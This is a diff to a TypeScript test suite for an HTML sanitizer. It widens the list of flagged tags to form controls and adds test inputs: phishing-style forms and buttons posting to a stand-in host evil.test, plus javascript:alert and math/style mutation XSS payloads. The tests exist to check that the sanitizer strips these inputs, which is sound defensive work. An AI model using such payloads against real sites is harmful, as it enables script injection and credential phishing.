@@ -7,7 +7,22 @@ function runnable(html: string): string[] {
   const found: string[] = []
   for (const el of box.querySelectorAll('*')) {
     const tag = el.tagName.toLowerCase()
-    if (['script', 'iframe', 'object', 'embed', 'frame', 'base', 'meta'].includes(tag))
+    if (
+      [
+        'script',
+        'iframe',
+        'object',
+        'embed',
+        'frame',
+        'base',
+        'meta',
+        'form',
+        'input',
+        'button',
+        'select',
+        'textarea',
+      ].includes(tag)
+    )
       found.push(tag)
     for (const attr of Array.from(el.attributes)) {
       if (/^on/i.test(attr.name)) found.push(`${tag}[${attr.name}]`)
@@ -40,6 +55,16 @@ describe('sanitizeHtml', () => {
       'a form posting elsewhere',
       '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">x</button></form>',
     ],
+    ['a form without an action', '<form><input name="q"><button>搜索</button></form>'],
+    [
+      'a form with an outside action',
+      '<form action="https://evil.test/" method="post"><input type="hidden" name="t" value="1"><input type="submit" value="领取"></form>',
+    ],
+    ['controls outside a form', '<select><option>1</option></select><textarea>x</textarea>'],
+    [
+      'a button that names a form elsewhere',
+      '<button form="f" formaction="https://evil.test/">x</button>',
+    ],
     [
       'a mutation trick through math and style',
       '<math><mi><style><img src=x onerror=alert(1)></style></mi></math>',
@@ -59,6 +84,15 @@ describe('sanitizeHtml', () => {
     )
     expect(box.textContent).toBe('尊敬的用户：系统升级')
     expect(box.querySelector('img')?.getAttribute('src')).toBe('x')
+  })
+
+  test('a form keeps the words around it and its controls are gone', () => {
+    const box = document.createElement('div')
+    box.innerHTML = sanitizeHtml(
+      '<p>活动</p><form action="https://evil.test/"><label>手机号</label><input name="m"><button>提交</button></form><p>完</p>',
+    )
+    expect(box.querySelector('form, input, button')).toBeNull()
+    expect(box.textContent).toBe('活动手机号提交完')
   })
 
   test('keeps the look of rich text: classes, inline styles, pictures, tables', () => {
